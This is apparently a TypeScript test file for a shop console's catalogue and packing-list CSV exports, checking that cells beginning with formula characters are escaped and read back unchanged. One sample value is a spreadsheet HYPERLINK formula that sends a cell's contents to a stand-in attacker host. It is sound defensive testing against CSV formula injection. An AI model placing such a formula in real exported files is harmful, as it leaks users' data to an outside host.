// Every cell of the files the console writes is text to a spreadsheet, whatever a shop or the staff typed,
// and the catalogue import reads back exactly what the export wrote.
import Papa from 'papaparse';

import { catalogueCsv, parseCatalogueCsv, type CatalogueProduct } from './catalogueCsv';
import { packingCsv, type StaffOrder } from './orders';

// What a spreadsheet runs or reads as a formula when a cell starts with it, and texts that only look near.
const LEADS = [
  { name: 'an equals sign', text: '=HYPERLINK("http://evil.test/?x="&A2,"Open")', escaped: true },
  { name: 'a plus sign', text: '+1+2', escaped: true },
  { name: 'a minus sign', text: '-2+3', escaped: true },
  { name: 'an at sign', text: '@SUM(A1:A9)', escaped: true },
  { name: 'a tab', text: '\t=1+1', escaped: true },
  { name: 'a carriage return', text: '\r=1+1', escaped: true },
  { name: 'an apostrophe', text: "'=1+1", escaped: true },
  { name: 'an apostrophe before a letter', text: "'Sona' rings", escaped: true },
  { name: 'a formula on the second line', text: '=1+1\nsecond line', escaped: true },
  { name: 'a letter', text: 'Leaf ring = light', escaped: false },
  { name: 'a digit', text: '3.450', escaped: false },
];

const piece = (text: string): CatalogueProduct => ({
  item_code: text,
  name: text,
  category: text,
  weight_band: text,
  gross_wt: 3.45,
  bb_wt: null,
  net_wt: 3.3,
  stock_qty: 2,
  image_url: '',
  filter: text,
  is_active: true,
});

const order = (text: string): StaffOrder => ({
  id: 'aaaaaaaa-1',
  retailer_id: 'shop-a',
  status: 'submitted',
  note: text,
  created_at: '2026-12-24T09:00:00Z',
  seen_at: null,
  fulfilled_at: null,
  cancelled_at: null,
  cancelled_by: null,
  shop_name: text,
  city: text,
  lines: [{ item_code: text, name: text, qty: 1, gross_wt: 1, bb_wt: null, net_wt: 1 }],
});

// The data cells of a file as a spreadsheet gets them, heading line left out.
const cells = (csv: string) => (Papa.parse<string[]>(csv).data.slice(1) as string[][]).flat();

describe.each(LEADS)('a cell that starts with $name', ({ text, escaped }) => {
  it('is written so that a spreadsheet shows it as text', () => {
    const written = cells(catalogueCsv([piece(text)])).slice(0, 4);
    expect(written).toEqual(Array(4).fill(escaped ? `'${text}` : text));
  });

  it('is read back by the catalogue import as it was', () => {
    const { rows, errors } = parseCatalogueCsv(catalogueCsv([piece(text)]));
    expect(errors).toEqual([]);
    // The import trims the blanks around a cell, as it always has; the apostrophe keeps a leading tab
    // or carriage return.
    expect([rows[0].item_code, rows[0].name, rows[0].category, rows[0].weight_band, rows[0].filter]).toEqual(
      Array(5).fill(text),
    );
  });

  it('is written so in the packing file', () => {
    const [, shop, city, , , code, name, , , , , note] = cells(packingCsv([order(text)]));
    expect([shop, city, code, name, note]).toEqual(Array(5).fill(escaped ? `'${text}` : text));
  });
});

it('no cell of a written file starts as a formula', () => {
  const files = [
    catalogueCsv(LEADS.map((l, i) => piece(`${l.text}${i}`))),
    packingCsv(LEADS.map((l) => order(l.text))),
  ];
  for (const file of files) {
    expect(cells(file).filter((c) => /^[=+\-@\t\r]/.test(c))).toEqual([]);
  }
});
